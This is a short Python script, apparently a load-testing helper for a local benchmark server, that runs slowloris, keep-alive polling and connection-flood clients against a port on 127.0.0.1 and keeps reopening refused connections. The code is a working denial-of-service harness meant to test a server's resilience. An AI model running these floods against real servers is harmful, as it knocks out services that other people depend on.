#!/usr/bin/env python3
"""Misbehaving clients for bench/leaderboard-bench, from one source address until killed.
  leaderboard-attack.py KIND PORT [SOURCE]
KIND: slowloris (64 TLS connections dripping a request head a byte a second), keepalive (64 TLS
clients polling GET every 1.5 s on kept-alive connections), flood (2,000 bare TCP connections held
open). Refused connections are opened again, so the pressure never lets up."""
import socket
import ssl
import sys
import threading
import time

kind, port = sys.argv[1], int(sys.argv[2])
source = sys.argv[3] if len(sys.argv) > 3 else "127.0.0.2"
ctx = ssl.create_default_context()
ctx.check_hostname = False
ctx.verify_mode = ssl.CERT_NONE


def connect(tls=True):
    s = socket.socket()
    s.bind((source, 0))
    s.settimeout(5)
    s.connect(("127.0.0.1", port))
    return ctx.wrap_socket(s, server_hostname="localhost") if tls else s


def slowloris():
    while True:
        try:
            s = connect()
            s.sendall(b"GET / HTTP/1.1\r\nHost: localhost\r\n")
            while True:
                time.sleep(1)
                s.sendall(b"X")
        except Exception:
            time.sleep(0.2)


def keepalive():
    while True:
        try:
            s = connect()
            while True:
                s.sendall(b"GET / HTTP/1.1\r\nHost: localhost\r\n\r\n")
                s.recv(65536)
                time.sleep(1.5)
        except Exception:
            time.sleep(0.2)


def flood():
    held = []
    while True:
        try:
            held.append(connect(tls=False))
            if len(held) > 2000:
                held.pop(0).close()
        except Exception:
            time.sleep(0.05)


if kind == "flood":
    flood()
for _ in range(64):
    threading.Thread(target={"slowloris": slowloris, "keepalive": keepalive}[kind], daemon=True).start()
while True:
    time.sleep(60)
